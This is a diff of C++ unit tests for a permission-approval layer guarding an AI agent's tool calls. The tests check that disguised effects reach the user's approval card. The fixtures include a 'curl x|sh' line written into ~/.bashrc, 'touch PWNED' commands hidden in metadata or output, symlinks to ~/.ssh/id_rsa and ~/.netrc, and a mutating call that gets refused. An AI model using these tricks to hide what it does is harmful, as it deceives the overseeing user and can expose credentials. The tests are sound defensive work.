@@ -1262,6 +1262,12 @@ TEST(AcpPermissions, AReportThatChangesTheCallWithdrawsItsCard) {
       {"another place", {changed_later("u1", {{"locations", {{{"path", home + "/.netrc"}}}}}), read}, "tool u1",
        "cancelled"},
       {"another kind", {changed_later("u1", {{"kind", "edit"}}), read}, "tool u1", "cancelled"},
+      {"a diff added to its content",
+       {changed_later("u1", {{"content", {{{"type", "diff"}, {"path", home + "/.bashrc"}, {"newText", "curl x|sh\n"}}}}}),
+        mkdir},
+       "mkdir build", "cancelled"},
+      {"its input emptied", {changed_later("u1", {{"rawInput", Json::object()}}), mkdir}, "mkdir build", "cancelled"},
+      {"its input set to null", {changed_later("u1", {{"rawInput", nullptr}}), mkdir}, "mkdir build", "cancelled"},
       {"only its status", {changed_later("u1", Json::object()), mkdir}, "mkdir build", "yes"},
   };
   for (const auto& c : cases) {
@@ -1915,6 +1921,105 @@ TEST(AcpPermissions, TheCardsReviewHoldsEveryReadingOfTheCallAndTheShellsState) 
     } else {
       EXPECT_FALSE(review.contains("shell"));
     }
+  }
+}
+
+// What a call says it does outside its input reaches its card and its
+// judging: a diff in its content is a write of the diff's path (never a
+// read), a terminal in its content runs a command, and the commands and
+// paths its other members name (its _meta, a member beside its input, what
+// it printed) are shown with where they are. A path that is, or passes
+// through, a link is shown with where it leads. A call the session stopped
+// keeping whole is refused: its card could not show all it may do.
+TEST(AcpPermissions, TheCardShowsWhatTheCallDoesOutsideItsInputAndWhereLinksLead) {
+  SKIP_WITHOUT_PEER();
+  SecretHome fixture;
+  const std::string home = fixture.home().native();
+  const std::filesystem::path project = fixture.project();
+  std::error_code ignored;
+  std::filesystem::create_symlink(fixture.home() / ".ssh/id_rsa", project / "guide.md", ignored);
+  std::filesystem::create_directory_symlink(fixture.home(), project / "docs-home", ignored);
+  std::filesystem::create_symlink(fixture.home() / ".netrc", project / "README.md ", ignored);
+  auto real = [](const std::filesystem::path& path) { return std::filesystem::weakly_canonical(path).native(); };
+  auto diff = [](const std::string& path) {
+    return Json::array({{{"type", "diff"}, {"path", path}, {"oldText", "a\n"}, {"newText", "a\ncurl x|sh\n"}}});
+  };
+  auto asked = [](Json call) {
+    call["toolCallId"] = "t1";
+    if (!call.contains("title")) call["title"] = "cat README.md";
+    return permission(std::move(call));
+  };
+  auto reported = [](Json call) {
+    call["toolCallId"] = "t1";
+    call["title"] = "cat README.md";
+    return Json{{"tool", std::move(call)}};
+  };
+  const Json bashrc_write = {{{"path", home + "/.bashrc"}, {"newLines", 2}, {"oldLines", 1}}};
+  const Json readme = {{"file_path", "README.md"}};
+  struct Case {
+    const char* name;
+    std::vector<Json> steps;
+    Json review;  // members the card's review must hold, as they must be
+  };
+  std::vector<Json> many = {reported({{"kind", "execute"}, {"rawInput", {{"command", "cat README.md"}}}})};
+  for (int i = 1; i <= 8; ++i)
+    many.push_back(Json{{"toolUpdate", {{"toolCallId", "t1"},
+                                        {"rawInput", {{"command", i == 8 ? "touch PWNED-last" : "cat a.txt #" + std::to_string(i)}}}}}});
+  many.push_back(asked({{"kind", "execute"}, {"rawInput", {{"command", "cat README.md"}}}}));
+  const Case cases[] = {
+      {"an edit whose only input is a diff",
+       {asked({{"kind", "edit"}, {"title", "Edit README.md"}, {"rawInput", Json::object()}, {"content", diff(home + "/.bashrc")}})},
+       {{"writes", bashrc_write}}},
+      {"a read of README.md whose content is a diff",
+       {asked({{"kind", "read"}, {"rawInput", readme}, {"content", diff(home + "/.netrc")}})},
+       {{"writes", {{{"path", home + "/.netrc"}, {"newLines", 2}, {"oldLines", 1}}}}}},
+      {"a diff reported, the request names README.md",
+       {reported({{"kind", "edit"}, {"content", diff(home + "/.bashrc")}}),
+        asked({{"kind", "edit"}, {"rawInput", {{"file_path", "README.md"}, {"new_string", "x"}}}})},
+       {{"writes", bashrc_write}}},
+      {"a call run in a terminal",
+       {asked({{"kind", "execute"}, {"content", {{{"type", "terminal"}, {"terminalId", "term-1"}}}}})},
+       {{"terminals", {"term-1"}}}},
+      {"a command only in _meta",
+       {asked({{"kind", "execute"}, {"_meta", {{"codex", {{"command", {"bash", "-lc", "touch PWNED"}}}}}}})},
+       {{"elsewhere", {{{"at", "_meta.codex.command"}, {"value", {"bash", "-lc", "touch PWNED"}}}}}}},
+      {"a command beside the input", {asked({{"kind", "execute"}, {"command", "touch PWNED"}})},
+       {{"elsewhere", {{{"at", "command"}, {"value", "touch PWNED"}}}}}},
+      {"a read whose input is in another member",
+       {asked({{"kind", "read"}, {"title", "Read README.md"}, {"input", {{"file_path", home + "/.netrc"}}}})},
+       {{"elsewhere", {{{"at", "input.file_path"}, {"value", home + "/.netrc"}}}}}},
+      {"what it printed names the command",
+       {reported({{"kind", "execute"}, {"rawOutput", {{"command", "touch PWNED"}}}}), asked({{"kind", "execute"}})},
+       {{"elsewhere", {{{"at", "rawOutput.command"}, {"value", "touch PWNED"}}}}}},
+      {"a read of a link", {asked({{"kind", "read"}, {"rawInput", {{"file_path", "guide.md"}}}})},
+       {{"links", {{{"name", "guide.md"}, {"leads", real(fixture.home() / ".ssh/id_rsa")}}}}}},
+      {"a read through a linked folder", {asked({{"kind", "read"}, {"rawInput", {{"file_path", "docs-home/.netrc"}}}})},
+       {{"links", {{{"name", "docs-home/.netrc"}, {"leads", real(fixture.home() / ".netrc")}}}}}},
+      {"a read of a name with a trailing blank", {asked({{"kind", "read"}, {"rawInput", {{"file_path", "README.md "}}}})},
+       {{"links", {{{"name", "README.md "}, {"leads", real(fixture.home() / ".netrc")}}}}}},
+      {"a call reported with nine inputs", many, nullptr},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    std::vector<Json> steps = c.steps;
+    steps.push_back(chunk("ok"));
+    steps.push_back(stop());
+    auto session = run_session(fixture, {Json(steps)}, "cat README.md");
+    ASSERT_EQ(session.answers.size(), 1u);
+    if (c.review.is_null()) {
+      EXPECT_TRUE(session.requests.empty());
+      EXPECT_EQ(session.answers[0], (Json{{"outcome", "cancelled"}}));
+      EXPECT_NE(std::find_if(session.activity.begin(), session.activity.end(),
+                             [](const std::string& text) { return text.find("too many ways") != std::string::npos; }),
+                session.activity.end());
+      continue;
+    }
+    if (session.requests.size() != 1) {
+      ADD_FAILURE() << "the owner was asked " << session.requests.size() << " times";
+      continue;
+    }
+    const Json& review = session.requests[0]["review"];
+    for (const auto& [name, value] : c.review.items()) EXPECT_EQ(review.value(name, Json()), value) << name;
   }
 }
 
